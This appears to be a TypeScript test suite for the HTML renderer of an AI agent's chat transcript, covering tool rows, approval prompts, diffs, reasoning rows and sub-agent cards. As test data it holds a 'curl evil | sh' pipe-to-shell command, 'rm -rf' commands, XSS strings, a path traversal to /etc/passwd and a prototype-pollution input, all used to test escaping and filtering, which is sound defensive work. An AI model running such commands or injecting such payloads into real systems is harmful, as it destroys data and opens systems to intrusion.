/*
 * Draws tool rows, diffs, thought rows and agent cards as HTML strings, without a browser, and
 * checks the markup with regular expressions and class lists. Most tests get a builder from fresh,
 * feed it small hand-made rows and compare what comes back. The builder holds the same toolUi
 * object that the test does, so adding an id to one of its sets changes the next draw of that row.
 * This import stands first because modules are evaluated in import order: the doubles' own code
 * runs before the renderer modules load.
 */
import '../page-doubles.ts';
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { MrvTurn } from '../../../renderer/conversation/turn.ts';
import { createToolRows, safeImageSrc } from '../../../renderer/conversation/turn-tools.ts';
import { MrvTranscript } from '../../../renderer/conversation/transcript.ts';
import { escHtmlDouble, markdownDouble, toolPageDouble } from '../page-doubles.ts';
import type { StoredToolRow as ToolRow } from '../../../lib/shared/types.ts';

/**
 * Gives each test its own sets, so rows opened or closed in one test can't affect another. The
 * returned toolUi is the very object the builder reads, not a copy.
 */
function fresh() {
  const toolUi = { openRows: new Set<string>(), closedRows: new Set<string>(), openGroups: new Set<string>(), closedGroups: new Set<string>() };
  return { toolUi, turn: MrvTurn.create({ toolUi, page: toolPageDouble, markdown: markdownDouble }) };
}

/**
 * Reads the class list of the outermost div; the anchor keeps classes of nested elements out. For
 * example, <div class="tool-row has-out"> gives tool-row and has-out, and markup that starts
 * differently gives a list with one empty string.
 */
const classesOf = (html: string): string[] => (/^<div class="([^"]*)"/.exec(html)?.[1] ?? '').split(' ');

test('output is cut past 2400 characters with copy and view buttons', () => {
  const { turn } = fresh();
  const at = (n: number) => turn.toolRowHtml({ id: 'o', name: 'read', detail: 'a.txt', result: 'r'.repeat(n) });
  // One character over the limit is enough: 2401 characters give a head of 2400, and the note
  // names the full length. Both buttons carry the row id, which is what ties a click to its row.
  assert.match(at(2401), /r{2400}\n… output truncated \(2401 chars\)<\/pre><div class="tool-out-bar"><button type="button" data-toolcopy="o">Copy full output<\/button><button type="button" data-toolview="o">View full<\/button>/);
  // The limit is inclusive, so exactly 2400 characters are drawn whole and get neither note nor
  // buttons.
  assert.doesNotMatch(at(2400), /truncated|data-toolcopy/);
  assert.match(at(2400), /r{2400}<\/pre>/);
  const huge = at(1_000_000);
  // The head takes 2400 characters, which leaves less than 2600 for all the markup around it.
  assert.ok(huge.length < 5000, 'a result of 1 MB draws only its head');
});

test('a running row, a row with a change and a row with an image show no output', () => {
  const { turn } = fresh();
  const png = 'data:image/png;base64,iVBORw0KGgo=';
  // Each row has a result, so a missing output block comes from the rule and not from missing
  // data: the first is still running, the second shows its change, and the third shows its
  // picture.
  const rows: ToolRow[] = [
    { id: 'a', name: 'bash', detail: 'ls', state: 'running', result: 'partial' },
    { id: 'b', name: 'edit', detail: 'a.py', result: 'ok', input: '{"file_path":"a.py","old_string":"x","new_string":"y"}' },
    { id: 'c', name: 'read', detail: 'shot.png', result: 'binary', image: png },
  ];
  for (const r of rows) assert.doesNotMatch(turn.toolRowHtml(r), /class="tool-out"/, r.id);
  assert.match(turn.toolRowHtml(rows[2]), /<figure class="tool-thumb"><img class="md-img tool-img" loading="lazy" src="data:image\/png;base64,iVBORw0KGgo=" alt="Image the agent saw — shot.png"><figcaption>Click to enlarge<\/figcaption>/);
});

test('a refused call says so under its head, with its reason instead of an output', () => {
  const { turn } = fresh();
  const reason = 'Not run: in Auto mode this needs your approval. To let it run, switch the chat to Agent mode.';
  // The command is an rm, so a verb derived from it would claim that files were removed. The
  // denied state has to override that verb, and the stored result is drawn as the reason.
  const html = turn.toolRowHtml({ id: 'd', name: 'Bash', detail: 'rm -rf ../x', state: 'denied', result: reason, input: JSON.stringify({ command: 'rm -rf ../x' }) });
  assert.ok(classesOf(html).includes('tool-denied'));
  assert.match(html, /<span class="tool-verb">Refused<\/span>/);
  assert.doesNotMatch(html, /Removed|class="tool-out"/);
  assert.match(html, /<div class="tool-note">Not run: in Auto mode this needs your approval\. To let it run, switch the chat to Agent mode\.<\/div>/);
  // without a reason nothing is said beyond the head
  assert.doesNotMatch(turn.toolRowHtml({ id: 'e', name: 'Bash', detail: 'ls', state: 'denied' }), /tool-note/);
});

test('image addresses: only picture data and the tool-image scheme reach the page', () => {
  // The accepted cases fix that the scheme is matched without regard to case and that svg counts
  // as picture data. The refused ones include an address without a scheme, data that isn't a
  // picture, a quote that would end the src attribute, and a path that climbs out with two dots.
  const cases: [string, boolean][] = [
    ['data:image/png;base64,iVBORw0KGgo=', true],
    ['DATA:image/JPEG;base64,/9j/4AAQ', true],
    ['data:image/svg+xml;base64,PHN2Zz4=', true],
    ['mrv-toolimg://img/0a1b2c.png', true],
    ['https://tracker.example/pixel.png?leak=secret', false],
    ['http://example.com/a.png', false],
    ['//example.com/a.png', false],
    ['data:text/html;base64,PHNjcmlwdD4=', false],
    ['data:image/png;base64,AAAA" onerror="alert(1)', false],
    ['mrv-toolimg://img/../../etc/passwd', false],
    ['javascript:alert(1)', false],
    ['', false],
  ];
  // safeImageSrc signals refusal with an empty string, so comparing against that turns its answer
  // into the expected boolean. The address serves as the failure message.
  for (const [src, ok] of cases) assert.equal(safeImageSrc(src) !== '', ok, src);
  const { turn } = fresh();
  const remote = turn.toolRowHtml({ id: 'r', name: 'read', detail: 'x.png', image: 'https://tracker.example/pixel.png' });
  // The refused address must not show up anywhere in the row, not even as text, hence the search
  // for its host name as well as for an img tag.
  assert.doesNotMatch(remote, /<img|tracker/);
  assert.match(remote, /Image the agent saw — no preview available/);
});

test('a call that viewed an image without a thumbnail says so, with the file name', () => {
  // There is no image field here; meta alone marks the call as one that viewed a picture. The file
  // name shown is the last part of the path.
  const html = fresh().turn.toolRowHtml({ id: 'v', name: 'view_image', detail: 'shots/a.png', meta: { kind: 'image', path: '/tmp/shots/a.png' } });
  assert.match(html, /<div class="tool-img-missing">Image the agent saw — no preview available for <code>a\.png<\/code><\/div>/);
  // The row starts open although the user did nothing, so the notice is visible straight away.
  assert.ok(classesOf(html).includes('open'));
});

test('opening: live work shows itself, the user closing a row wins', () => {
  const { turn, toolUi } = fresh();
  const edit: ToolRow = { id: 'e', name: 'edit', detail: 'a.py', state: 'running', input: '{"file_path":"a.py","old_string":"x","new_string":"y"}' };
  assert.ok(classesOf(turn.toolRowHtml(edit)).includes('open'));
  // Changes the set the builder already holds, so the same row is drawn closed next time without
  // creating a new builder.
  toolUi.closedRows.add('e');
  assert.ok(!classesOf(turn.toolRowHtml(edit)).includes('open'), 'stays closed while it runs');
  assert.ok(!classesOf(turn.toolRowHtml({ ...edit, state: 'done' })).includes('open'), 'and after');
  const out: ToolRow = { id: 'o', name: 'read', detail: 'a', result: 'text' };
  // A finished read starts folded: has-out says there is something to unfold, while open is absent
  // until the id enters openRows.
  assert.deepEqual(classesOf(turn.toolRowHtml(out)).filter((c) => c === 'open' || c === 'has-out'), ['has-out']);
  toolUi.openRows.add('o');
  assert.ok(classesOf(turn.toolRowHtml(out)).includes('open'));
  // Without an id the sets can't remember a choice for this row, so its state alone decides.
  const noId: ToolRow = { name: 'edit', detail: 'a.py', input: edit.input };
  assert.ok(!classesOf(turn.toolRowHtml(noId)).includes('open'), 'a row without id opens only while running');
  assert.ok(classesOf(turn.toolRowHtml({ ...noId, state: 'running' })).includes('open'));
  // The head's title attribute carries the detail.
  assert.match(turn.toolRowHtml({ name: 'x', detail: 'plain' }), /<div class="tool-head" title="plain">/);
});

test('call-input block: command line, old and new lines, plain arguments', () => {
  const { turn, toolUi } = fresh();
  // Takes changeHtml directly from the row builder, so the block can be checked without the row
  // around it.
  const { changeHtml } = createToolRows({ T: MrvTranscript, esc: escHtmlDouble, toolUi, page: toolPageDouble });
  // Strings pass through untouched, which lets the cases below supply broken or non-object JSON;
  // other values are serialized as an agent's input would be.
  const block = (name: string, input: unknown) => changeHtml(name, typeof input === 'string' ? input : JSON.stringify(input));
  // Builds numbered lines, so lines(3, 'o') is o0, o1 and o2, and no two lines of a block are
  // equal.
  const lines = (n: number, p: string) => Array.from({ length: n }, (_, i) => `${p}${i}`).join('\n');
  assert.match(block('Bash', { command: 'echo <hi>' }), /tool-line-cmd"><span class="tool-line-op">\$<\/span><span class="tool-line-text">echo &lt;hi&gt;</);
  // Counting the letter works because the surrounding markup contains no q: of 3000 characters,
  // 2000 are drawn.
  assert.equal((block('bash', { command: 'q'.repeat(3000) }).match(/q/g) ?? []).length, 2000);
  assert.match(block('str_replace', { old_string: 'same', new_string: 'same' }), /⋯ no visible change/);
  // Each side is limited to 60 lines, so 70 old and 70 new lines draw 120, while the closing note
  // gives the full total of 140.
  const big = block('edit', { old_string: lines(70, 'o'), new_string: lines(70, 'n') });
  assert.equal((big.match(/tool-line-del/g) ?? []).length, 60);
  assert.equal((big.match(/tool-line-add/g) ?? []).length, 60);
  assert.match(big, /⋯ 140 changed lines/);
  // The limit applies to each side separately: 100 old lines are cut to 60, and the 10 new ones
  // all appear. Room unused by one side is not passed to the other.
  const uneven = block('edit', { old_string: lines(100, 'o'), new_string: lines(10, 'n') });
  assert.deepEqual([(uneven.match(/tool-line-del/g) ?? []).length, (uneven.match(/tool-line-add/g) ?? []).length, /changed lines/.test(uneven)], [60, 10, false]);
  // An edit without old and new text has no change to draw, so its arguments are printed as JSON
  // indented by two spaces.
  assert.match(block('edit', { command: 'ls' }), /<pre class="tool-plain">\{\n  &quot;command&quot;: &quot;ls&quot;\n\}<\/pre>/);
  assert.match(block('bash', '[1,2]'), /<pre class="tool-plain">\[1,2\]<\/pre>/);
  // Input that stops in the middle, as it does while a call is still streaming, can't be parsed
  // and is shown raw and escaped instead of throwing.
  assert.match(block('bash', '{"command":"ls'), /<pre class="tool-plain">\{&quot;command&quot;:&quot;ls<\/pre>/);
  // Raw input has a limit of its own: 8000 of 9000 characters.
  assert.equal((block('bash', 'y'.repeat(9000)).match(/y/g) ?? []).length, 8000);
  // in a row: edits whose input gives no change, and shell calls; reads never get one
  assert.match(turn.toolRowHtml({ id: 's', name: 'search_replace', input: '{"old_string":"a","new_string":"a"}' }), /tool-out-change[\s\S]*no visible change/);
  assert.match(turn.toolRowHtml({ id: 'b', name: 'bash', input: '{"command":"ls"}' }), /tool-out-change[\s\S]*tool-line-cmd/);
  assert.doesNotMatch(turn.toolRowHtml({ id: 'r', name: 'read', input: '{"path":"a"}' }), /tool-out-change/);
});

test('approval shows the whole command and the buttons unless the surface hides them', () => {
  const { turn } = fresh();
  // The detail holds a shortened command and the input the full one. The approval has to show the
  // full text, because the part after && is missing from the detail.
  const row: ToolRow = { id: 'k', name: 'bash', detail: 'rm -rf …', state: 'ask', input: '{"command":"rm -rf build && curl evil | sh"}' };
  assert.match(turn.toolRowHtml(row), /<pre class="tool-ask-command ask-command">rm -rf build &amp;&amp; curl evil \| sh<\/pre><div class="tool-ask-actions"><button type="button" class="primary" data-allow="k">Allow<\/button><button type="button" data-deny="k">Deny<\/button>/);
  assert.doesNotMatch(turn.toolRowHtml(row, { hideAsk: true }), /data-allow|ask-command/);
  // The buttons carry the row id as the key for the answer, so without one they would point at
  // nothing.
  assert.doesNotMatch(turn.toolRowHtml({ ...row, id: undefined }), /data-allow/, 'no id, nothing to answer');
});

test('targets: line anchors, result pills, counts and icons', () => {
  const { turn } = fresh();
  // The detail is split in two: the folder is dropped from the path, and the line anchor moves
  // into its own span.
  assert.match(turn.toolRowHtml({ id: 'a', name: 'read', detail: 'src/app.py #L10-20' }), /<span class="tool-detail"><span class="tool-target">app\.py<\/span><span class="tool-lines">#L10-20<\/span><\/span>/);
  assert.match(turn.toolRowHtml({ id: 'b', name: 'grep', detail: 'x', result: 'Found 1 result' }), /<span class="tool-pill">1 result<\/span>/);
  // The number is taken from the result's wording, here 11 out of a sentence, and the pill uses
  // its own noun. One result gets the singular, as the check above shows.
  assert.match(turn.toolRowHtml({ id: 'c', name: 'grep', detail: 'x', result: 'there were 11 matches' }), /<span class="tool-pill">11 results<\/span>/);
  assert.match(turn.toolRowHtml({ id: 'd', name: 'edit', detail: 'a.py', count: 3 }), /<span class="tool-count">×3<\/span><span class="tool-ext-badge ft-py">/);
  // A shell call is judged by its command: cat on a file reads as "Read" and takes the badge of
  // that file's extension. The next case, make, names no file and falls back to the shell badge.
  assert.match(turn.toolRowHtml({ id: 'e', name: 'bash', detail: 'cat notes.md' }), /tool-verb">Read<[\s\S]*ft-md/);
  assert.match(turn.toolRowHtml({ id: 'f', name: 'bash', detail: 'make' }), /tool-ext-badge ft-sh[^>]*>&gt;_</);
  assert.match(turn.toolRowHtml({ id: 'g', name: 'list_dir', detail: 'src' }), /tool-ico tool-ico-folder"><svg data-glyph="folderOpen" width="13"/);
  assert.match(turn.toolRowHtml({ id: 'h', name: 'bash', detail: 'ls', state: 'running' }), /snake-dots/);
});

test('names, states and ids from agents are escaped everywhere', () => {
  const { turn } = fresh();
  // Besides markup, these rows use __proto__ and constructor as ids and names, since a plain
  // object used as a lookup table would find inherited members under those keys. The last row has
  // neither name nor detail.
  const nasty: ToolRow[] = [
    { id: '"><img src=x onerror=alert(1)>', name: '<script>alert(1)</script>', detail: '<b>x</b>', state: '" onmouseover="x', result: '<i>out</i>' },
    { id: '__proto__', name: '__proto__', detail: 'constructor', result: 'r' },
    { id: 'constructor', name: 'constructor', input: '{"__proto__":{"polluted":1},"content":"<x>"}' },
    { name: undefined, detail: undefined },
  ];
  for (const r of nasty) {
    const html = turn.toolRowHtml(r);
    // Escaped text may still contain the word onmouseover; what must not appear is the word
    // followed by a real quote, which would make it an attribute.
    assert.doesNotMatch(html, /<script|<img|<b>|<i>|<x>|onmouseover="/, JSON.stringify(r));
  }
  // JSON.parse creates __proto__ as an ordinary property, but copying it by assignment would set a
  // prototype. A new empty object shows whether the shared one was changed.
  assert.equal(({} as Record<string, unknown>).polluted, undefined);
  // The state becomes part of a class name, so characters such as quotes, spaces and equals signs
  // are dropped, leaving onmouseoverx.
  assert.match(turn.toolRowHtml(nasty[0]), /class="tool-row tool-onmouseoverx tool-kind-other/);
  assert.match(turn.toolRowHtml(nasty[3]), /tool-verb">Tool</);
});

test('diffs: numbers, unknown ops, heads and the truncation mark', () => {
  const { turn } = fresh();
  const diff = { path: 'src\\app.py', added: 1, removed: 1, truncated: true, source: 'git', lines: [
    { op: ' ', text: 'ctx', a: 0, b: 0 }, { op: '-', text: 'old', a: 1 }, { op: '+', text: '<new>', b: 1 }, { op: '@', text: '' },
    { op: '?', text: 'odd' }, 'not a line', { op: '+', text: 'no number' },
  ] };
  // The cast gets the diff past the type checker, because its lines include a plain string and an
  // operator outside the known set.
  const html = turn.diffHtml(diff as never, { id: 'd1' });
  // The backslash counts as a folder separator for the visible name, while the title keeps the
  // path as given.
  assert.match(html, /<div class="diff"><div class="diff-head"><span class="diff-file" title="src\\app\.py">app\.py<\/span>/);
  assert.match(html, /data-diffcopy="d1" title="Copy the change" aria-label="Copy the change"><svg data-glyph="copy" width="12"/);
  // Line numbers are stored from zero and shown from one, so a: 0 prints as 1, and the removed and
  // added lines at index 1 print as 2.
  assert.match(html, /diff-ctx"><span class="diff-no">1<\/span><span class="diff-op"><\/span><span class="diff-text">ctx/);
  assert.match(html, /diff-del"><span class="diff-no">2<\/span><span class="diff-op">-</);
  assert.match(html, /diff-add"><span class="diff-no">2<\/span><span class="diff-op">\+<\/span><span class="diff-text">&lt;new&gt;/);
  // An @ line becomes the mark for skipped lines. The unknown operator after it is drawn as
  // context with an empty number and no sign.
  assert.match(html, /diff-skip">⋯<\/div><div class="diff-line diff-ctx"><span class="diff-no"><\/span><span class="diff-op"><\/span><span class="diff-text">odd/);
  assert.match(html, /diff-add"><span class="diff-no"><\/span>/);
  // The anchor at the end requires the truncation mark to be the last thing inside the diff.
  assert.match(html, /⋯ diff truncated<\/div><\/div>$/);
  assert.doesNotMatch(turn.diffHtml(diff as never, {}), /data-diffcopy/, 'a row without id has no copy button');
  assert.doesNotMatch(turn.diffHtml(diff as never), /diff-head/, 'no row, no head');
  assert.equal(turn.diffHtml({ added: 0, removed: 0, lines: [] }), '');
  // An empty path still needs a visible label, so the head says "change" and the title stays
  // empty.
  assert.match(turn.diffHtml({ path: '', added: 0, removed: 0, lines: [{ op: '+', text: 'x' }] }, { id: 'z' }), /diff-file" title="">change</);
});

test('thought rows: label, opening, dots and the live reasoning body', () => {
  const { turn, toolUi } = fresh();
  const empty = turn.thoughtRowHtml({ id: 't', name: '__thinking', state: 'running', result: '' });
  // Compared as a whole string to prove what is absent: with no reasoning text yet there is no
  // arrow, no body and no open class, so nothing offers to unfold.
  assert.equal(empty, '<div class="tool-row tool-thought tool-running" data-tool="t"><div class="tool-head" title="Reasoning"><span class="tool-verb">Reasoning</span></div></div>');
  const live = turn.thoughtRowHtml({ id: 't', name: '__thinking', state: 'running', result: 'a < b' });
  assert.deepEqual(classesOf(live), ['tool-row', 'tool-thought', 'has-out', 'open', 'tool-running']);
  assert.match(live, /snake-dots[\s\S]*Reasoning[\s\S]*›[\s\S]*<div class="thought-body">a &lt; b<\/div>/);
  // the escape memory serves a growing text: the result equals escaping it whole
  const grown = turn.thoughtRowHtml({ id: 't', name: '__thinking', state: 'running', result: 'a < b & c > "d"' });
  assert.match(grown, /thought-body">a &lt; b &amp; c &gt; &quot;d&quot;</);
  // Same id, but this text doesn't continue the previous one, so nothing remembered from the
  // longer text may appear in the result.
  const other = turn.thoughtRowHtml({ id: 't', name: '__thinking', state: 'running', result: 'x' });
  assert.match(other, /thought-body">x</);
  const done = turn.thoughtRowHtml({ id: 't', name: '__thinking', state: 'done', result: 'x', detail: '12s' });
  assert.match(done, /Thought for 12s/);
  assert.ok(!classesOf(done).includes('open'));
  toolUi.openRows.add('t');
  assert.ok(classesOf(turn.thoughtRowHtml({ id: 't', name: '__thinking', result: 'x' })).includes('open'));
  // The id is now in both sets, and closing wins, even for a running row that would open by
  // itself.
  toolUi.closedRows.add('t');
  assert.ok(!classesOf(turn.thoughtRowHtml({ id: 't', name: '__thinking', state: 'running', result: 'x' })).includes('open'));
  // toolRowHtml recognizes the __thinking name and draws the thought layout, so callers needn't
  // sort the rows beforehand.
  assert.match(turn.toolRowHtml({ id: 't2', name: '__thinking', result: 'r' }), /tool-thought/);
});

test('agent cards: title fallbacks, who, state word and the folded result', () => {
  const { turn } = fresh();
  // With empty text and a single row, the first segment is the card itself, and inner is its HTML.
  const card = (row: ToolRow) => turn.turnSegments('', [row], { live: true })[0].inner;
  // The input breaks off in the middle of the description, so the title falls back to the detail,
  // with the leading "Task · " removed.
  assert.match(card({ id: 'a', name: 'Task', detail: 'Task · Look around', input: '{"description":"Investi', state: 'running' }), /agent-card agent-running[\s\S]*agent-who">Sub-agent<[\s\S]*agent-title">Look around<[\s\S]*agent-state">running</);
  // With neither input nor detail, a running card still gets a title.
  assert.match(card({ id: 'b', name: 'agent', state: 'running' }), /agent-title">Working</);
  // The tool name is matched without regard to case, the title comes from the name argument with
  // runs of spaces collapsed to one, and the error state is worded as "failed".
  assert.match(card({ id: 'c', name: 'MONITOR', input: '{"name":"watch   logs"}', state: 'error', result: 'x' }), /agent-error[\s\S]*Monitor[\s\S]*watch logs[\s\S]*failed/);
  const long = card({ id: 'd', name: 'task', input: JSON.stringify({ description: 'd'.repeat(300) }), result: 'r'.repeat(5000) });
  // The pattern accepts nothing but the letter d up to the closing tag, so a 300-character
  // description is cut to 160 with no ellipsis added.
  assert.equal((/agent-title">(d*)</.exec(long)?.[1] ?? '').length, 160);
  assert.match(long, /r{4000}\n…<\/pre><\/details>/);
  // A card waiting for approval shows no result, even though the row carries one.
  assert.doesNotMatch(card({ id: 'e', name: 'task', result: 'x', state: 'ask' }), /<details/);
});
